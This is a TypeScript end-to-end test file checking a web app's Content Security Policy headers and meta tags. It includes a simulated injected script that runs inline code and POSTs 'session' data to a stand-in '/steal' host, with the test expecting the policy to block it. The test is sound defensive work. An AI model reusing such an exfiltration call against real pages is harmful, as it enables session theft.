import fs from 'node:fs';
import path from 'node:path';

import type { Page } from 'playwright-core';

import { phone, sharedBrowser } from './browser';
import { signUp } from './freelancerUi';
import { seedScope } from './stack';

const browser = sharedBrowser();

type Watched = Awaited<ReturnType<typeof watchedPage>>;

const appUrl = () => process.env.E2E_APP_URL!;
const anonKey = () => process.env.E2E_ANON_KEY!;

/**
 * A page that records every policy violation it meets, from its first script on. The page's
 * <meta> policy and the server's header each report the same one; it is listed once.
 */
async function watchedPage(): Promise<{ page: Page; violations: () => Promise<string[]> }> {
  const page = await browser().newPage({ viewport: phone });
  await page.addInitScript(`
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      window.__violations.push(e.violatedDirective + ' ' + (e.blockedURI || 'inline'));
    });
  `);
  return { page, violations: () => page.evaluate('[...new Set(window.__violations)]') };
}

/** Tries what an injected script would: run inline code, and send data to another host. */
async function attempts(page: Page): Promise<{ inlineRan: boolean; exfiltrated: boolean }> {
  return page.evaluate(`(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.body.appendChild(script);
    let exfiltrated = true;
    try {
      await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'session' });
    } catch {
      exfiltrated = false;
    }
    return { inlineRan: window.__inlineRan === true, exfiltrated };
  })()`);
}

/** The page ran clean so far, and refuses what an injected script would try, and only that. */
async function expectOnlyInjectedRefused({ page, violations }: Watched): Promise<void> {
  expect(await violations()).toEqual([]);
  await expect(attempts(page)).resolves.toEqual({ inlineRan: false, exfiltrated: false });
  expect(await violations()).toEqual([
    'script-src-elem inline',
    'connect-src http://127.0.0.2:9/steal',
  ]);
  await page.close();
}

describe('the content security policy', () => {
  it.each(['/login', '/scope/00000000-0000-4000-8000-000000000000'])(
    'comes with the page at %s, with framing refused',
    async (route) => {
      const res = await fetch(appUrl() + route);
      const policy = res.headers.get('content-security-policy') ?? '';
      expect(policy).toContain("default-src 'self'");
      expect(policy).toMatch(/script-src 'self'( 'sha256-[A-Za-z0-9+/=]+')*;/);
      expect(policy).toContain("frame-ancestors 'none'");
      expect(res.headers.get('referrer-policy')).toBe('no-referrer');
      expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    },
  );

  it('is in every page of the export, and in the headers file a static host reads', () => {
    const dist = process.env.E2E_APP_DIST!;
    for (const page of ['index.html', 'portal.html']) {
      const html = fs.readFileSync(path.join(dist, page), 'utf8');
      // First in the head: a policy applies only to what comes after it.
      expect(html).toMatch(/<head>\s*<meta charset="utf-8" \/><meta http-equiv="Content-Secur/);
      expect(html).toContain(`connect-src 'self' ${appUrl()} ${appUrl().replace('http', 'ws')}`);
    }
    const headers = fs.readFileSync(path.join(dist, '_headers'), 'utf8');
    expect(headers).toMatch(/^\/\*\n {2}Content-Security-Policy: default-src 'self'; /);
    expect(headers).toContain("frame-ancestors 'none'");
  });

  it('lets the app sign a freelancer up and run, and stops injected code', async () => {
    const { page, violations } = await watchedPage();
    await signUp(page, appUrl(), 'Asha Rao');
    // The dashboard's data, over REST and the realtime socket, came through the policy.
    await page.getByText('No scopes yet').waitFor();
    await expectOnlyInjectedRefused({ page, violations });
  });

  it('lets the portal page run its own inline script, and no other', async () => {
    const { scopeId } = await seedScope(appUrl(), anonKey());
    const { page, violations } = await watchedPage();
    await page.goto(`${appUrl()}/scope/${scopeId}`);
    await page.getByText('Project Agreement').waitFor();
    await page.getByText('Pay via UPI').waitFor();
    await expectOnlyInjectedRefused({ page, violations });
  });
});
